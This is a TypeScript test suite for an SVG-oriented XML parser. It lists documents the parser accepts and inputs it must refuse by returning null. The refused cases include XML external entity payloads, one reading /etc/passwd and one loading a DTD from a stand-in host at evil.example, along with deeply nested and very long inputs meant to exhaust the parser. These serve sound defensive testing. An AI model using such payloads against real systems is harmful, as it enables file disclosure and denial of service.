/*
 * Checks the XML reader as a function from text to tree: accepted documents are compared as nested
 * arrays of name, attributes and children, and refused ones must give null instead of an
 * exception. The accepted and refused tables meet at the same limits, such as the nesting depth,
 * so a change to one usually concerns the other. Several refusals are stricter than XML itself,
 * which keeps entities out altogether.
 */
import { parseXml, XML_MAX_DEPTH, type XmlElement } from './parseXml';

/** The tree as nested arrays, to compare whole documents at a glance. */
const shape = (e: XmlElement | null): unknown => e && [e.name, Object.fromEntries(e.attributes), ...e.children.map((c) => (typeof c === 'string' ? c : shape(c)))];

describe('parseXml', () => {
  describe('reads the XML a picture is written in', () => {
    // Text pieces stay separate children: `a<!-- x -->b` gives two, and an empty CDATA section
    // gives an empty string. CDATA ends at the first "]]>", so in `&amp;]]]>` the first bracket
    // belongs to the text. In attributes a tab, a CRLF pair and even `&#10;` each become one
    // space, so `x\ty\r\nz&#10;w&#13;` reads as "x y z w " with a trailing space. The deepest case
    // uses `expect.anything()`, which accepts whatever is not null or undefined.
    it.each<[string, string, unknown]>([
      ['an empty element', '<svg/>', ['svg', {}]],
      ['attributes in both quotes, spaces around "="', `<svg a="1" b = '2' c=\n"3"/>`, ['svg', { a: '1', b: '2', c: '3' }]],
      ['an attribute holding ">" and the other quote', `<svg a="x>'y'"/>`, ['svg', { a: "x>'y'" }]],
      ['white space in a value, raw or referenced, as spaces', '<svg a="x\ty\r\nz&#10;w&#13;"/>', ['svg', { a: 'x y z w ' }]],
      ['references in text and attributes', '<svg a="&lt;&gt;&amp;&quot;&apos;&#65;&#x1F600;">&#233;t&#xE9;</svg>', ['svg', { a: `<>&"'A😀` }, 'été']],
      ['line ends as newlines in text', '<svg>a\r\nb\rc</svg>', ['svg', {}, 'a\nb\nc']],
      ['CDATA as it stands, an empty one too', '<svg><![CDATA[<b>&amp;]]]><![CDATA[]]></svg>', ['svg', {}, '<b>&amp;]', '']],
      ['text cut by a comment or an instruction', '<svg>a<!-- x -->b<?pi ?>c</svg>', ['svg', {}, 'a', 'b', 'c']],
      ['prefixed and non-ASCII names', '<svg xmlns:x="u" x:a="1"><x:g-é.1 a·="2"/></svg>', ['svg', { 'xmlns:x': 'u', 'x:a': '1' }, ['x:g-é.1', { 'a·': '2' }]]],
      ['an end tag with spaces before ">"', '<svg><g></g \n></svg >', ['svg', {}, ['g', {}]]],
      [
        'a declaration, an external document type, instructions and comments around the root',
        '\uFEFF<?xml version="1.0" encoding="UTF-8" standalone="no" ?>\n<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "a>b.dtd">\n<?xml-stylesheet href="x"?><!----><svg/>\n<!-- end --><?pi?>\n',
        ['svg', {}],
      ],
      ['"]]" and ">" apart in text', '<svg>]] > ]]&gt;</svg>', ['svg', {}, ']] > ]]>']],
      [`nesting up to ${XML_MAX_DEPTH}`, `${'<g>'.repeat(XML_MAX_DEPTH)}${'</g>'.repeat(XML_MAX_DEPTH)}`, expect.anything()],
    ])('%s', (_case, input, expected) => {
      expect(shape(parseXml(input))).toEqual(expected);
    });
  });

  describe('refuses hostile or malformed text, without throwing', () => {
    // Balanced tags, so that only the depth can be the reason for a refusal.
    const nested = (depth: number) => `${'<g>'.repeat(depth)}${'</g>'.repeat(depth)}`;
    // An internal subset is refused even when empty, and so is "[" inside a quoted system name,
    // although XML allows both. In `a="&amp" b=";"` the search for ";" must stop at the closing
    // quote. A reference of 400 nines exceeds the double range and becomes Infinity if converted
    // to a number. A self-closed element counts as a level, so it fails inside the deepest allowed
    // one. For the long runs, rescanning from each of 500,000 positions would take around 10^11
    // steps.
    it.each([
      // Entities: nothing is ever declared or expanded.
      ['a document type with an entity', '<!DOCTYPE svg [<!ENTITY x "y">]><svg>&x;</svg>'],
      ['an external entity', '<!DOCTYPE svg [<!ENTITY x SYSTEM "file:///etc/passwd">]><svg>&x;</svg>'],
      ['a parameter entity', '<!DOCTYPE svg [<!ENTITY % p SYSTEM "http://evil.example/x.dtd"> %p;]><svg/>'],
      ['an empty internal subset', '<!DOCTYPE svg []><svg/>'],
      ['a "[" inside a quoted system name', '<!DOCTYPE svg SYSTEM "a[b"><svg/>'],
      ['an unterminated document type', '<!DOCTYPE svg SYSTEM "a.dtd'],
      ['two document types', '<!DOCTYPE svg><!DOCTYPE svg><svg/>'],
      ['a document type inside the root', '<svg><!DOCTYPE svg></svg>'],
      ['a lower-case document type', '<!doctype svg><svg/>'],
      ['an undeclared entity', '<svg>&nbsp;</svg>'],
      ['an entity in an attribute', '<svg a="&x;"/>'],
      ['an entity without ";"', '<svg>&amp</svg>'],
      ['an ampersand alone', '<svg a="a & b"/>'],
      ['an empty reference', '<svg>&;</svg>'],
      ['an upper-case hexadecimal mark', '<svg>&#X41;</svg>'],
      ['a reference to NUL', '<svg>&#0;</svg>'],
      ['a reference to a surrogate', '<svg>&#xDFFF;</svg>'],
      ['a reference past Unicode', '<svg>&#x110000;</svg>'],
      ['a reference with a huge number', `<svg>&#${'9'.repeat(400)};</svg>`],
      ['a reference to U+FFFE', '<svg>&#xFFFE;</svg>'],
      ['an entity split by the closing quote', '<svg a="&amp" b=";"/>'],
      // Characters.
      ['a raw control', '<svg>\u0008</svg>'],
      ['a lone surrogate', '<svg>\uD800</svg>'],
      ['U+FFFF', '<svg>\uFFFF</svg>'],
      // Tags.
      ['an unterminated start tag', '<svg'],
      ['an unterminated end tag', '<svg></svg'],
      ['an unterminated attribute value', '<svg a="1/>'],
      ['a bad element name', '<1svg/>'],
      ['a space after "<"', '< svg/>'],
      ['a bad attribute name', '<svg -a="1"/>'],
      ['an attribute without quotes', '<svg a=1/>'],
      ['an attribute without a value', '<svg a/>'],
      ['attributes without a space between them', '<svg a="1"b="2"/>'],
      ['a duplicate attribute', '<svg a="1" a="2"/>'],
      ['"<" in an attribute value', '<svg a="<"/>'],
      ['"/" not followed by ">"', '<svg / >'],
      ['a mismatched end tag', '<svg><g></svg></g>'],
      ['an end tag with no start', '</svg>'],
      ['an empty end tag', '<svg></></svg>'],
      ['an unclosed element', '<svg><g/>'],
      ['two roots', '<svg/><svg/>'],
      ['no root', '<!-- only a comment -->'],
      ['nothing', ''],
      [`nesting past ${XML_MAX_DEPTH}`, nested(XML_MAX_DEPTH + 1)],
      ['a self-closed element past the depth', `${'<g>'.repeat(XML_MAX_DEPTH)}<g/>${'</g>'.repeat(XML_MAX_DEPTH)}`],
      ['a million nested elements', nested(1_000_000)],
      // Text, comments, CDATA, instructions.
      ['text before the root', 'x<svg/>'],
      ['text after the root', '<svg/>x'],
      ['a reference outside the root', '&#32;<svg/>'],
      ['"]]>" in text', '<svg>]]></svg>'],
      ['CDATA outside the root', '<![CDATA[x]]><svg/>'],
      ['an unclosed CDATA section', '<svg><![CDATA[x</svg>'],
      ['"--" inside a comment', '<svg><!-- a -- b --></svg>'],
      ['a comment closed by "--->"', '<svg><!-- a ---></svg>'],
      ['an unclosed comment', '<svg><!-- </svg>'],
      ['an unknown declaration', '<svg><!ELEMENT x ANY></svg>'],
      ['an instruction without a target', '<svg><? x?></svg>'],
      ['an unclosed instruction', '<svg><?pi </svg>'],
      ['an instruction named XML in another case', '<?XML version="1.0"?><svg/>'],
      ['a declaration after white space', ' <?xml version="1.0"?><svg/>'],
      ['a declaration inside the root', '<svg><?xml version="1.0"?></svg>'],
      ['a declaration without a version', '<?xml encoding="UTF-8"?><svg/>'],
      ['a declaration out of order', '<?xml version="1.0" standalone="yes" encoding="UTF-8"?><svg/>'],
      ['a declaration with a bad version', '<?xml version="2.0"?><svg/>'],
      ['a declaration with a bad standalone', '<?xml version="1.0" standalone="maybe"?><svg/>'],
      ['a declaration with unquoted values', '<?xml version=1.0?><svg/>'],
      // Long runs that a backtracking reader would choke on.
      ['a long unterminated comment of dashes', `<svg><!--${'-'.repeat(500_000)}`],
      ['a long run of spaces in a tag', `<svg${' '.repeat(500_000)}a`],
      ['a long run of spaces in a declaration', `<?xml${' '.repeat(200_000)}version="1.0"${' '.repeat(200_000)}x?><svg/>`],
      ['many unterminated references', `<svg>${'&#1'.repeat(200_000)}</svg>`],
      ['many "<" in a row', '<'.repeat(500_000)],
    ])('%s', (_case, input) => {
      // A throw fails the test as well, so callers can rely on null as the single sign of a
      // refusal.
      expect(parseXml(input)).toBeNull();
    });

    // The casts get past the compiler; what counts is the check at run time, where a non-string
    // must also give null.
    it('refuses what is not text', () => {
      expect(parseXml(42 as unknown as string)).toBeNull();
      expect(parseXml(undefined as unknown as string)).toBeNull();
    });
  });

  // The depth limit is about nesting, not size: 100,000 siblings sit one level below the root. At
  // 28 characters each the document has 2,800,011 characters, over five times what the SVG cache
  // accepts, and no child may be lost.
  it('reads a large flat picture whole', () => {
    const doc = parseXml(`<svg>${'<rect width="1" height="1"/>'.repeat(100_000)}</svg>`);
    expect(doc?.children).toHaveLength(100_000);
  });
});
